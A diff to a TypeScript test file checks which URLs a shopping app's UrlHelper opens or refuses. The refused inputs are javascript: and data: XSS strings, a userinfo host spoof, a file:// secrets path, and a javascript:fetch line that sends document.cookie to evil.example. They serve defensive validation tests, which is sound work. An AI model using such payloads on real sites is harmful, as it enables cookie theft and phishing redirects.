@@ -3,7 +3,8 @@ import type { FakeConfig } from '../../core/config/testing';
 import type { RecordingLoggingService } from '../../logger/testing';
 import { recordingHelperContext } from '../../ui-kit/helpers/testing';
 import type { HelperContext } from '../../ui-kit/helpers';
-import { FakeUrlLauncher, setUrlLauncher } from '../../platform/device/url-launcher';
+import { setUrlLauncher } from '../../platform/device/url-launcher';
+import { FakeUrlLauncher } from '../../platform/device/testing';
 import { UrlHelper } from './url-helper';
 
 let launcher: FakeUrlLauncher;
@@ -25,6 +26,8 @@ describe('UrlHelper.launchUrl (shopping)', () => {
     'sms:5551234567',
     'mailto:sales@dealer.example.com',
     'http://localhost:4173/report',
+    'http://dealer.example',
+    '  HTTP://dealer.example/inventory',
   ])('opens %s in an external application', async (url) => {
     expect(await UrlHelper.launchUrl(context, url)).toBe(true);
     expect(launcher.launches).toEqual([
@@ -40,7 +43,10 @@ describe('UrlHelper.launchUrl (shopping)', () => {
     ['data:text/html,<script>alert(1)</script>'],
     ['file:///data/data/app/secrets'],
     ['intent://scan/#Intent;scheme=zxing;end'],
-    ['http://dealer.example.com/'],
+    ['JAVASCRIPT:alert(1)'],
+    [' javascript:alert(1)'],
+    ['Data:text/html,x'],
+    ['https://good.com@evil.com'],
   ])('opens nothing for %j', async (url) => {
     expect(await UrlHelper.launchUrl(context, url)).toBe(false);
     expect(launcher.launches).toEqual([]);
@@ -49,10 +55,10 @@ describe('UrlHelper.launchUrl (shopping)', () => {
 
   it('logs a refused URL without its query', async () => {
     await UrlHelper.launchUrl(context, 'javascript:fetch("https://evil.example/?c="+document.cookie)');
-    await UrlHelper.launchUrl(context, 'http://dealer.example.com/page?token=abc');
+    await UrlHelper.launchUrl(context, 'https://good.example@evil.example/page?token=abc');
     expect(logger.messages()).toEqual([
       'UrlHelper launchUrl: refused URL: javascript:',
-      'UrlHelper launchUrl: refused URL: http://dealer.example.com/page',
+      'UrlHelper launchUrl: refused URL: https://evil.example/page',
     ]);
   });
 
